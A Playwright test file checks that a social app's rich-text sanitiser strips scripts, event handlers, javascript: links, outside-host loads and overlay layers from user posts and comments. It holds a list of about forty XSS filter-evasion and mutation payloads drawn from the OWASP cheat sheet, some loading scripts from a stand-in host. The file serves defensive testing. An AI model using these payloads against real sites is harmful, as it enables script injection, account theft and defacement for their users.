// User rich text reaches the screen only through the sanitiser, checked in a real browser (the unit
// tests' DOM cannot run it).
import type { APIRequestContext, Page } from '@playwright/test'
import { test, expect, signIn, asUser, frame, outsideRequests } from './fixtures'

const ROUTE = 'pages/post/post-detail'

test('a comment with scripts, event attributes and script links shows only its formatting', async ({ page, request }) => {
  const { post } = await asUser(request, 1003)
  const texts =
    '<b>粗体</b><img src="x" onerror="window.__xss=1"><script>window.__xss=2</script>' +
    '<a href="javascript:window.__xss=3">链接</a><iframe src="/"></iframe><span onclick="window.__xss=4">点我</span>'
  const made = await post('/social/user/social-posts-comment/create', { posts_id: 2, comment_texts: texts })
  expect(made.error).toBeFalsy()

  await signIn(page, request, 1001)
  await page.goto(`/#/${ROUTE}?id=2`)
  const detail = frame(page, ROUTE)
  await detail.locator('[data-test="cell-comment"]').tap()
  const row = page.locator('.cc-sheet [data-test="comment"]').filter({ hasText: '粗体' })
  await expect(row.locator('.cc-text b')).toHaveText('粗体')
  const text = row.locator('.cc-text')
  await expect(text.locator('script, iframe, [onerror], [onclick]')).toHaveCount(0)
  await expect(text.locator('a')).not.toHaveAttribute('href', /javascript:/)
  await text.getByText('点我').tap()
  expect(await page.evaluate(() => (window as unknown as { __xss?: number }).__xss)).toBeUndefined()
})

// Post 5 is 1004's; its owner writes the rich text, 1001 reads it.
const OWN = { title: '', files: '[]', kind_id: 0, coll_id: 12 }

async function showPost(page: Page, request: APIRequestContext, texts: string) {
  const { post } = await asUser(request, 1004)
  expect((await post('/social/user/social-posts/update?id=5', { ...OWN, texts })).error).toBeFalsy()
  await page.goto('about:blank')
  await page.goto(`/#/${ROUTE}?id=5`)
  return frame(page, ROUTE).locator('[data-test="post-texts"]')
}

// Filter-evasion vectors after the OWASP cheat sheet and known mutation vectors; N is what would run.
const VECTORS: string[] = [
  '<SCRIPT SRC=http://xss.example/xss.js></SCRIPT>',
  '<IMG SRC="javascript:alert(2);">',
  '<IMG SRC=JaVaScRiPt:alert(3)>',
  '<IMG SRC=`javascript:alert(4)`>',
  '<IMG """><SCRIPT>alert(5)</SCRIPT>"\\>',
  '<IMG SRC=/ onerror="alert(6)"></img>',
  '<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000055&#0000041">',
  '<IMG SRC="jav\tascript:alert(8);">',
  '<IMG SRC="jav&#x0A;ascript:alert(9);">',
  '<IMG SRC=" &#14;  javascript:alert(10);">',
  '<SCRIPT/XSS SRC="http://xss.example/xss.js"></SCRIPT>',
  '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert(12)>',
  '<<SCRIPT>alert(13);//\\<</SCRIPT>',
  '<SCRIPT SRC=//xss.example/.j>',
  '<iframe src=http://xss.example/scriptlet.html <',
  '<svg/onload=alert(16)>',
  '<BODY BACKGROUND="javascript:alert(17)">',
  '<IMG DYNSRC="javascript:alert(18)">',
  '<STYLE>li {list-style-image: url("javascript:alert(19)");}</STYLE><UL><LI>XSS</br>',
  '<svg><script>alert(20)</script></svg>',
  '<TABLE BACKGROUND="http://xss.example/bg.png"><tr><td>表</td></tr></TABLE>',
  '<DIV STYLE="background-image: url(http://xss.example/bg.png)">背景</DIV>',
  '<DIV STYLE="width: expression(alert(23));">',
  '<BASE HREF="javascript:alert(24);//">',
  '<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.example/scriptlet.html"></OBJECT>',
  '<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciIG9ubG9hZD0iYWxlcnQoMjYpIi8+" type="image/svg+xml"></EMBED>',
  '<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert(27);">',
  '<a href="jav&#x09;ascript:alert(28)">链接</a>',
  '<a href="javascript&colon;alert(29)">链接</a>',
  '<IMG SRC="http://xss.example/outside.png">',
  '<img srcset="http://xss.example/a.png 1x">',
  '<video poster="http://xss.example/p.png" src="http://xss.example/v.mp4"></video>',
  '<link rel="stylesheet" href="http://xss.example/s.css">',
  '<noscript><p title="</noscript><img src=x onerror=alert(34)>">',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(35)>">',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(36)>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(37)>',
  '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=alert(38)&gt;">',
  '<svg><p><style><g title="</style><img src=x onerror=alert(39)>">',
  '<div style="position:fixed;inset:0;z-index:99999;background:red">盖住</div>',
]

test('no filter-evasion or mutation vector in rich text runs a script, styles its box or calls another host', async ({ page, request }) => {
  test.setTimeout(120_000)
  await signIn(page, request, 1001)
  const dialogs: string[] = []
  page.on('dialog', (d) => {
    dialogs.push(d.message())
    void d.dismiss()
  })
  const outside = outsideRequests(page)
  for (const [i, vector] of VECTORS.entries()) {
    await test.step(vector, async () => {
      const marker = `向量${i + 1}`
      const box = await showPost(page, request, `<p>${marker}</p>${vector}`)
      await expect(box).toContainText(marker)
      await expect(box.locator('script, style, iframe, object, embed, base, meta, link, svg, math, [style], [srcset], [background], [poster]')).toHaveCount(0)
      const attrs = await box.evaluate((el) => [...el.querySelectorAll('*')].flatMap((n) => [...n.attributes].map((a) => a.name + '=' + a.value)))
      expect(attrs.filter((a) => /^on/i.test(a) || /javascript:/i.test(a) || /xss\.example/.test(a))).toEqual([])
    })
  }
  // Anything that would run or load has had its chance by now.
  await page.waitForTimeout(300)
  expect(dialogs).toEqual([])
  expect(outside).toEqual([])
})

test('a full-screen fixed layer in a post shows inside the post’s box, and the page stays usable', async ({ page, request }) => {
  await signIn(page, request, 1001)
  const layers =
    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">红色覆盖层</div>' +
    '<div class="van-overlay" style="display:block">类名覆盖层</div><p>正文</p>'
  const box = await showPost(page, request, layers)
  await expect(box).toContainText('正文')
  // The app's own stylesheet makes that class a full-screen fixed layer; the box keeps it in.
  expect(await box.locator('.van-overlay').evaluate((e) => getComputedStyle(e).position)).toBe('fixed')
  const bounds = await box.boundingBox()
  // What the page shows at its top corner is the page's own bar, not the post's layer.
  const top = await page.evaluate(() => document.elementFromPoint(5, 5)?.closest('[data-test="post-texts"]') === null)
  expect(top).toBe(true)
  for (const text of ['红色覆盖层', '类名覆盖层']) {
    const layer = await box.getByText(text).boundingBox()
    expect(layer!.y).toBeGreaterThanOrEqual(bounds!.y)
    expect(layer!.y + layer!.height).toBeLessThanOrEqual(bounds!.y + bounds!.height + 1)
  }
  expect(await box.evaluate((el) => getComputedStyle(el).contain)).toContain('paint')
})

test('a picture in rich text loads from our file host only; one from outside is never fetched', async ({ page, request }) => {
  await signIn(page, request, 1001)
  const outside = outsideRequests(page)
  const fileHost = new URL('/srv/files/seed/post-1.png', (await request.get('/')).url()).href
  const box = await showPost(page, request, `<p>图</p><img alt="外站" src="https://outside.example/track.png"><img alt="本站" src="${fileHost}">`)
  const own = box.locator('img[alt="本站"]')
  await expect(own).toHaveAttribute('src', fileHost)
  await expect.poll(() => own.evaluate((i: HTMLImageElement) => i.naturalWidth)).toBeGreaterThan(0)
  await expect(box.locator('img[alt="外站"]')).not.toHaveAttribute('src', /.+/)
  await expect(box.locator('img[alt="外站"]')).toBeHidden()
  await page.waitForTimeout(300)
  expect(outside).toEqual([])
})
